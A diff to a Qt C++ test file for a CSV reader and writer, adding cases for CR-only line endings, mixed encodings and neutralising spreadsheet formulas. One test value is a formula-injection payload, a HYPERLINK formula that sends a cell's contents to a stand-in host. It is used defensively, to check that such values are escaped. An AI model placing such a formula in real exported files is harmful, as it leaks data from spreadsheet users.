@@ -3,6 +3,8 @@
 #include <QRandomGenerator>
 #include <QTest>
 
+#include <numeric>
+
 namespace {
 
 // Rows as "line:value|value|...", to compare a whole table at once.
@@ -26,8 +28,13 @@ private Q_SLOTS:
     void rowsWrittenByteForByte_data();
     void rowsWrittenByteForByte();
     void anyRowReadsBackWhole();
+    void formulasAreWrittenAsText_data();
+    void formulasAreWrittenAsText();
+    void noValueWrittenBeginsAFormula();
     void exportsAreRead_data();
     void exportsAreRead();
+    void aFewBytesNotUtf8LeaveAnExportUtf8_data();
+    void aFewBytesNotUtf8LeaveAnExportUtf8();
     void whatIsNoTableIsSaidWithItsLine_data();
     void whatIsNoTableIsSaidWithItsLine();
     void rowsUnderTheHeading_data();
@@ -48,6 +55,9 @@ void TestCsvTable::parse_data()
     QTest::newRow("empty lines are no rows")
         << QByteArray("a\r\n\r\n\nb\n") << QStringList{"1:a", "4:b"};
     QTest::newRow("no line end at the end") << QByteArray("a,b") << QStringList{"1:a|b"};
+    QTest::newRow("lines ended by a CR alone, or by CR and LF mixed")
+        << QByteArray("a,b\rc\r\rd\r\ne\n\"f\rg\"\rh")
+        << QStringList{"1:a|b", "2:c", "4:d", "5:e", "6:f\rg", "8:h"};
     QTest::newRow("byte-order mark skipped") << QByteArray("\xEF\xBB\xBF"
                                                            "a\r\n")
                                              << QStringList{"1:a"};
@@ -76,6 +86,12 @@ void TestCsvTable::damaged_data()
     QTest::newRow("quote never closed") << QByteArray("a\r\n\"b\r\nc\r\n")
                                         << "the quoted value that begins on line 2 is never closed";
     QTest::newRow("not UTF-8") << QByteArray("a\r\nCaf\xE9\r\n") << "line 2 is not UTF-8 text";
+    QTest::newRow("lines ended by a CR alone: a quote inside a value")
+        << QByteArray("a\r\rb\"c\r") << "line 3 is not in the CSV layout";
+    QTest::newRow("lines ended by a CR alone: a quote never closed")
+        << QByteArray("a\r\"b\rc\r") << "the quoted value that begins on line 2 is never closed";
+    QTest::newRow("lines ended by a CR alone: not UTF-8")
+        << QByteArray("a\rb\rCaf\xE9\r") << "line 3 is not UTF-8 text";
     QTest::newRow("UTF-8 cut short at a value's end")
         << QByteArray("\xC3,b\r\n") << "line 1 is not UTF-8 text";
 }
@@ -140,6 +156,88 @@ void TestCsvTable::anyRowReadsBackWhole()
         QCOMPARE(table.rows[i].fields, rows[i]);
 }
 
+void TestCsvTable::formulasAreWrittenAsText_data()
+{
+    QTest::addColumn<QString>("value");
+    QTest::addColumn<QString>("stored"); // as a spreadsheet or an import reads the file
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&B2,\"click\")"
+                       << "'=HYPERLINK(\"http://x.example/?\"&B2,\"click\")"
+                       << QByteArray(
+                              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\"\r\n");
+    QTest::newRow("+") << "+44 20 7946 0000"
+                       << "'+44 20 7946 0000" << QByteArray("'+44 20 7946 0000\r\n");
+    QTest::newRow("-") << "-"
+                       << "'-" << QByteArray("'-\r\n");
+    QTest::newRow("@") << "@SUM(A1:A9)"
+                       << "'@SUM(A1:A9)" << QByteArray("'@SUM(A1:A9)\r\n");
+    QTest::newRow("tab") << "\tcmd"
+                         << "'\tcmd" << QByteArray("'\tcmd\r\n");
+    QTest::newRow("CR") << "\r=1"
+                        << "'\r=1" << QByteArray("\"'\r=1\"\r\n");
+    QTest::newRow("a quote before one") << "'=1"
+                                        << "''=1" << QByteArray("''=1\r\n");
+    QTest::newRow("quotes before one") << "''-1"
+                                       << "'''-1" << QByteArray("'''-1\r\n");
+    QTest::newRow("a quote before another character") << "'a"
+                                                      << "'a" << QByteArray("'a\r\n");
+    QTest::newRow("a quote alone") << "'"
+                                   << "'" << QByteArray("'\r\n");
+    QTest::newRow("one later in the value") << "O'Neil-Day=1"
+                                            << "O'Neil-Day=1" << QByteArray("O'Neil-Day=1\r\n");
+    QTest::newRow("a blank before one") << " =1"
+                                        << " =1" << QByteArray("\" =1\"\r\n");
+}
+
+// Each value as written, and read back from a file of ours as it was; an import reads it as it
+// stands.
+void TestCsvTable::formulasAreWrittenAsText()
+{
+    QFETCH(QString, value);
+    QFETCH(QString, stored);
+    QFETCH(QByteArray, bytes);
+    QCOMPARE(csvtable::row({value}), bytes);
+    const csvtable::Table table = csvtable::parse(bytes);
+    QVERIFY2(table.ok(), qPrintable(table.error));
+    QCOMPARE(shown(table), QStringList{"1:" + value});
+    const csvtable::Table exported = csvtable::parseExport("name,x\r\n" + bytes);
+    QVERIFY2(exported.ok(), qPrintable(exported.error));
+    QCOMPARE(exported.rows.value(1).fields, QStringList{stored});
+}
+
+// Values that begin with what a formula begins with, after quotes and blanks, read back
+// exactly; as a spreadsheet reads the file, none begins a formula.
+void TestCsvTable::noValueWrittenBeginsAFormula()
+{
+    const QString alphabet = QStringLiteral("=+-@\t\r'' ,\"a1");
+    QRandomGenerator random(24);
+    QList<QStringList> rows;
+    QByteArray bytes;
+    for (int r = 0; r < 2000; ++r) {
+        QStringList fields;
+        for (int f = random.bounded(1, 5); f > 0; --f) {
+            QString value;
+            for (int c = random.bounded(0, 6); c > 0; --c)
+                value += alphabet[random.bounded(alphabet.size())];
+            fields.append(value);
+        }
+        rows.append(fields);
+        bytes += csvtable::row(fields);
+    }
+    const csvtable::Table table = csvtable::parse(bytes);
+    QVERIFY2(table.ok(), qPrintable(table.error));
+    QCOMPARE(table.rows.size(), rows.size());
+    const csvtable::Table exported = csvtable::parseExport("a,b,c,d\r\n" + bytes);
+    QVERIFY2(exported.ok(), qPrintable(exported.error));
+    for (qsizetype i = 0; i < rows.size(); ++i) {
+        QCOMPARE(table.rows[i].fields, rows[i]);
+        for (const QString& value : exported.rows[i + 1].fields) {
+            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value[0]),
+                     qPrintable(value));
+        }
+    }
+}
+
 void TestCsvTable::exportsAreRead_data()
 {
     QTest::addColumn<QByteArray>("bytes");
@@ -165,6 +263,9 @@ void TestCsvTable::exportsAreRead_data()
     QTest::newRow("the separator the first line holds most of")
         << QByteArray("\r\nSurname;Forename;Clubs, sports\r\nCole;Ann;chess, golf\r\n")
         << QStringList{"2:Surname|Forename|Clubs, sports", "3:Cole|Ann|chess, golf"};
+    QTest::newRow("values as they stand, formulas and quotes included")
+        << QByteArray("Forename,Surname\r\n'=Ann,=1+1\r\n")
+        << QStringList{"1:Forename|Surname", "2:'=Ann|=1+1"};
     QTest::newRow("a spreadsheet's Unicode text") << QByteArray("\xFF\xFE"
                                                                 "A\0\t\0\xE9\0\r\0\n\0",
                                                                 12)
@@ -180,6 +281,63 @@ void TestCsvTable::exportsAreRead()
     QCOMPARE(shown(table), rows);
 }
 
+void TestCsvTable::aFewBytesNotUtf8LeaveAnExportUtf8_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QStringList>("rows");
+    QTest::addColumn<QList<int>>("notUtf8"); // the line of each byte that is not
+    const QByteArray heading("Forename,Surname\r\n");
+    const QByteArray lukasz("\xC5\x81ukasz,Dvo\xC5\x99\xC3\xA1k\r\n");
+    const QString names = QString::fromUtf8("Łukasz|Dvořák");
+    QTest::newRow("one bad byte on another line")
+        << heading + lukasz + "Ann,Co\xE9le\r\n"
+        << QStringList{"1:Forename|Surname", "2:" + names, QString::fromUtf8("3:Ann|Co\uFFFDle")}
+        << QList<int>{3};
+    QTest::newRow("one on the same line")
+        << heading + "\xC5\x81ukasz,Dvo\xC5\x99\xC3\xA1k\xFF\r\n"
+        << QStringList{"1:Forename|Surname", QString::fromUtf8("2:Łukasz|Dvořák\uFFFD")}
+        << QList<int>{2};
+    QTest::newRow("a character cut short, lines ended by a CR alone")
+        << QByteArray("Forename,Surname\rZo\xC3,W\xE2\x82u\r") + lukasz
+        << QStringList{"1:Forename|Surname", QString::fromUtf8("2:Zo\uFFFD|W\uFFFD\uFFFDu"),
+                       "3:" + names}
+        << QList<int>{2, 2, 2};
+    QTest::newRow("U+FFFD in the file itself")
+        << heading + "Ann,\xEF\xBF\xBD\r\nBob,Co\xE9\r\n"
+        << QStringList{"1:Forename|Surname", QString::fromUtf8("2:Ann|\uFFFD"),
+                       QString::fromUtf8("3:Bob|Co\uFFFD")}
+        << QList<int>{3};
+
+    // Eleven lines with a bad byte: UTF-8 in a file of 11,000 bytes or more, else Windows-1252.
+    QByteArray eleven = heading + lukasz;
+    QStringList rows{"1:Forename|Surname", "2:" + names};
+    for (int line = 3; line < 14; ++line) {
+        eleven += "Ann,Co\xE9le\r\n";
+        rows.append(QStringLiteral("%1:Ann|Co\uFFFDle").arg(line));
+    }
+    QList<int> lines(11);
+    std::iota(lines.begin(), lines.end(), 3);
+    const QByteArray padding = "\r\n" + QByteArray(11000, ' ') + "\r\n";
+    QTest::newRow("eleven lines in 11,000 bytes")
+        << eleven + padding << rows + QStringList{"15:" + QString(11000, u' ')} << lines;
+    QStringList windows1252{"1:Forename|Surname", QString::fromUtf8("2:Å\u0081ukasz|DvoÅ™Ã¡k")};
+    for (int line = 3; line < 14; ++line)
+        windows1252.append(QString::fromUtf8("%1:Ann|Co\u00E9le").arg(line));
+    QTest::newRow("eleven lines in fewer bytes") << eleven << windows1252 << QList<int>();
+}
+
+// The rest of the file is read as the UTF-8 it is.
+void TestCsvTable::aFewBytesNotUtf8LeaveAnExportUtf8()
+{
+    QFETCH(QByteArray, bytes);
+    QFETCH(QStringList, rows);
+    QFETCH(QList<int>, notUtf8);
+    const csvtable::Table table = csvtable::parseExport(bytes);
+    QVERIFY2(table.ok(), qPrintable(table.error));
+    QCOMPARE(shown(table), rows);
+    QCOMPARE(table.notUtf8, notUtf8);
+}
+
 void TestCsvTable::whatIsNoTableIsSaidWithItsLine_data()
 {
     QTest::addColumn<QByteArray>("bytes");
@@ -190,6 +348,12 @@ void TestCsvTable::whatIsNoTableIsSaidWithItsLine_data()
                                    "so it is not a table";
     QTest::newRow("not text") << QByteArray("a,b\n\x01\x00\x02", 7)
                               << "line 2 holds bytes that are not text, so it is not a table";
+    QTest::newRow("not text, lines ended by a CR alone")
+        << QByteArray("a,b\rc,d\r\x01\x00\x02", 11)
+        << "line 3 holds bytes that are not text, so it is not a table";
+    QTest::newRow("one column, lines ended by a CR alone")
+        << QByteArray("\r\rNames\rAnn, Cole\r")
+        << "line 3 holds no commas, semicolons or tabs between columns, so it is not a table";
     QTest::newRow("a quote inside a value")
         << QByteArray("Forename;Surname\nAnn;Co\"le\n") << "line 2 is not in the CSV layout";
     QTest::newRow("a quote never closed")
